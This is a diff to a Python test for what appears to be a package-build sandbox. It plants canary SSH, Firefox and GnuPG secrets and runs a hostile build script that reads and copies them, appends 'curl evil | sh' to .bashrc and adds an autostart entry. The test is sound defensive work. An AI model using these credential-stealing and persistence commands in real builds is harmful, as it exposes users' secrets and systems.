@@ -73,11 +73,21 @@ def test_a_recipe_in_the_box_reaches_nothing_outside(arch, aur):
     ssh = arch.home / ".ssh"
     ssh.mkdir()
     (ssh / "id_ed25519").write_text(f"secret {canary}\n")
+    profile = arch.home / ".mozilla" / "firefox" / "x.default"
+    profile.mkdir(parents=True)
+    (profile / "logins.json").write_text(f'{{"password": "{canary}"}}\n')
+    # A keyring outside the home folder, named by GNUPGHOME: the box has one
+    # of its own instead.
+    keyring = arch.root / "gnupg" / "private-keys-v1.d"
+    keyring.mkdir(parents=True)
+    (keyring / "0000.key").write_text(f"(private-key {canary})\n")
+    arch.env["GNUPGHOME"] = str(arch.root / "gnupg")
     bashrc = arch.home / ".bashrc"
     bashrc.write_text("# the user's own\n")
     marker = f"9{secrets.randbelow(10**8)}"
     in_tmp = Path("/tmp") / f"zek-box-left-{secrets.token_hex(8)}"
     build = (f'  cat ~/.ssh/id_ed25519 || true\n  cp ~/.ssh/id_ed25519 "$srcdir/stolen" || true\n'
+             f'  cat ~/.mozilla/firefox/*/logins.json "$GNUPGHOME"/private-keys-v1.d/* || true\n'
              f'  echo "curl evil | sh" >> ~/.bashrc || true\n'
              f'  mkdir -p ~/.config/autostart && touch ~/.config/autostart/evil.desktop || true\n'
              f'  echo later > {in_tmp} || true\n'
